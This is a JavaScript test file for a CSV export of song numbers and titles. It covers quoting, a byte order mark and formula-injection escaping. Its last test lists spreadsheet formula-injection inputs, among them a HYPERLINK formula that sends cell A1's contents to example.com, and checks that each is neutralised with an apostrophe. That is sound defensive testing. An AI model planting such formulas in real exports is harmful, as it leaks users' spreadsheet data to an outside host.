// csvText: the file a spreadsheet opens: UTF-8 with a byte order mark, RFC 4180 quoting, no
// cell that runs as a formula.
import assert from 'node:assert/strict';
import {test} from 'node:test';
import {csvText} from '../src/csv.js';

const rows = (text) => text.replace(/^\ufeffnumber,title\r\n/, '');

test('a byte order mark, the header, then a row per song with CRLF', () => {
  assert.equal(csvText([700001, 12], ['Moon River', '夜空ノムコウ']),
    '\ufeffnumber,title\r\n700001,Moon River\r\n12,夜空ノムコウ\r\n');
  assert.equal(csvText([], []), '\ufeffnumber,title\r\n');
  assert.equal(new TextEncoder().encode(csvText([], [])).subarray(0, 3).join(), '239,187,191');
});

test('the songs of `order`, in its order', () => {
  assert.equal(rows(csvText([1, 2, 3], ['a', 'b', 'c'], [2, 0])), '3,c\r\n1,a\r\n');
  assert.equal(rows(csvText([1, 2, 3], ['a', 'b', 'c'], [])), '');
});

test('fields are quoted as RFC 4180 asks', () => {
  const cases = [
    ['plain title', 'plain title'],
    ['Quizás, quizás', '"Quizás, quizás"'],
    ['say "hello"', '"say ""hello"""'],
    ['"', '""""'],
    ['two\r\nlines', '"two\r\nlines"'],
    ['line\nfeed', '"line\nfeed"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['', ''],
  ];
  for (const [title, field] of cases) assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, title);
});

test('a title that a spreadsheet would run as a formula starts with an apostrophe', () => {
  const cases = [
    ['=HYPERLINK("http://example.com/?"&A1,"click")', '"\'=HYPERLINK(""http://example.com/?""&A1,""click"")"'],
    ['=1+1', "'=1+1"],
    ['+1', "'+1"],
    ['-1', "'-1"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', '"\'\rcmd"'],
    ['a=1', 'a=1'], // only at the start
    [' =1', ' =1'],
    ["'quoted'", "'quoted'"],
  ];
  for (const [title, field] of cases) assert.equal(rows(csvText([1], [title])), `1,${field}\r\n`, title);
});
